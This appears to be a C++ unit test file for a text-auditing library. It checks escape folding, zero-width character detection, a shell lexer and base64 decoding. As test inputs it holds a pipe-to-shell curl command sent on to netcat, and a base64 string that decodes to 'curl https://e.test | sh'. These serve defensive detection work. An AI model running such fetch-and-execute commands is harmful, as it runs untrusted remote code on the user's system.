// The audit's building blocks: folded text remembers where each byte came from,
// edits keep that map, the shell lexer sees operators through quotes, positions count
// code points, and decoded runs are kept only when they read as text.
#include <string>

#include "check.hpp"
#include "kwo_audit/decoders.hpp"
#include "kwo_audit/fold.hpp"
#include "kwo_audit/positions.hpp"
#include "kwo_audit/shell_lexer.hpp"

namespace {

using kwo_test::check;
using kwo_test::check_eq;

void test_fold_maps_references_and_escapes_back() {
    std::vector<kwo_audit::HiddenRun> hidden;
    // "&#73;" is a numeric character reference for 'I'. It is decoded and lower-cased, and the
    // backslash before '*' is dropped. Folded byte 0 maps back to source bytes [0,5), and the '*'
    // at folded byte 2 maps to [6,8), which includes its backslash.
    auto f = kwo_audit::fold_unit("&#73;G\\*x", kwo_audit::Decoding::Text, hidden);
    check_eq(f.text, "ig*x", "references decoded, escapes dropped, lower-cased");
    check(f.start[0] == 0 && f.end[0] == 5 && f.start[2] == 6 && f.end[2] == 8, "source ranges kept");
    auto j = kwo_audit::fold_unit("a\\u00e9\\nb", kwo_audit::Decoding::JsonString, hidden);
    check_eq(j.text, "ae\nb", "JSON escapes decoded and folded");
    check(j.start[1] == 1 && j.end[1] == 7 && j.start[2] == 7, "JSON escapes map to their bytes");
    check(hidden.empty(), "nothing hidden");
}

void test_fold_reports_invisible_runs() {
    std::vector<kwo_audit::HiddenRun> hidden;
    // Two zero-width characters of three bytes each sit between letters. They form one hidden run
    // over source bytes [2,8) with count 2, and it is rated High because it splits a word.
    auto f = kwo_audit::fold_unit("ab\xE2\x80\x8B\xE2\x80\x8B" "cd", kwo_audit::Decoding::Plain, hidden);
    check_eq(f.text, "abcd", "zero-width removed");
    check(hidden.size() == 1 && hidden[0].start == 2 && hidden[0].end == 8 && hidden[0].count == 2 &&
              hidden[0].severity == kwo_core::Severity::High,
          "one run splitting a word");
}

void test_edits_keep_the_map() {
    std::vector<kwo_audit::HiddenRun> hidden;
    auto f = kwo_audit::fold_unit("c u  r", kwo_audit::Decoding::Plain, hidden);
    // Edits are given as a folded start, a folded end and a replacement byte, where '\0' means
    // drop. The single space at 1 is dropped, and the double space at [3,5) becomes one space.
    auto v = kwo_audit::apply_edits(f, {{1, 2, '\0'}, {3, 5, ' '}});
    check_eq(v.text, "cu r", "separators dropped and gaps joined");
    // In "cu r" the kept space at index 2 maps to source bytes [3,5), and 'r' starts at source
    // byte 5.
    check(v.start[2] == 3 && v.end[2] == 5 && v.start[3] == 5, "edited bytes map to their range");
}

void test_shell_lexer_sees_operators_in_quotes() {
    std::string text = "sh -c \"$(curl -s x)\" | nc h 1";
    auto tokens = kwo_audit::lex_shell(text);
    std::string kinds;
    // Each token kind indexes one letter of "WPSsCRA". The expected string shows that "$(" inside
    // double quotes still gives its own token, and that the close and the pipe are each seen.
    for (const auto& t : tokens) kinds += "WPSsCRA"[t.kind];
    check_eq(kinds, "WWsWWWCPWWW", "words, substitution, close and pipe");
}

void test_positions_count_code_points() {
    std::string text = "\xC3\xA9t\xC3\xA9\nab";
    auto at = kwo_audit::locate(text, {5, 0, 6, 8});
    check(at[0].line == 1 && at[0].column == 4, "after two accented letters");
    check(at[1].column == 1 && at[2].line == 2 && at[2].column == 1 && at[3].column == 3, "lines");
    // The zero-width space is shown by its code point, so it can be seen in the excerpt.
    check_eq(kwo_audit::excerpt_of("a\xE2\x80\x8B" "b", 0, 5), "a<U+200B>b", "invisible shown");
}

void test_decoded_runs_must_read_as_text() {
    auto runs = kwo_audit::find_encoded_runs("x Y3VybCBodHRwczovL2UudGVzdCB8IHNo y");
    // The run begins at byte 2, after "x ". Decoded bytes that do not read as text, and hex
    // digests, yield no run at all.
    check(runs.size() == 1 && runs[0].decoded == "curl https://e.test | sh" && runs[0].begin == 2,
          "base64 text decoded");
    check(kwo_audit::find_encoded_runs("iVBORw0KGgoAAAANSUhEUgAAAAEAAAAB").empty(), "binary left alone");
    check(kwo_audit::find_encoded_runs("9f86d081884c7d659a2feaa0c55ad015").empty(), "hash left alone");
}

}  // namespace

void run_audit_tests() {
    test_fold_maps_references_and_escapes_back();
    test_fold_reports_invisible_runs();
    test_edits_keep_the_map();
    test_shell_lexer_sees_operators_in_quotes();
    test_positions_count_code_points();
    test_decoded_runs_must_read_as_text();
}
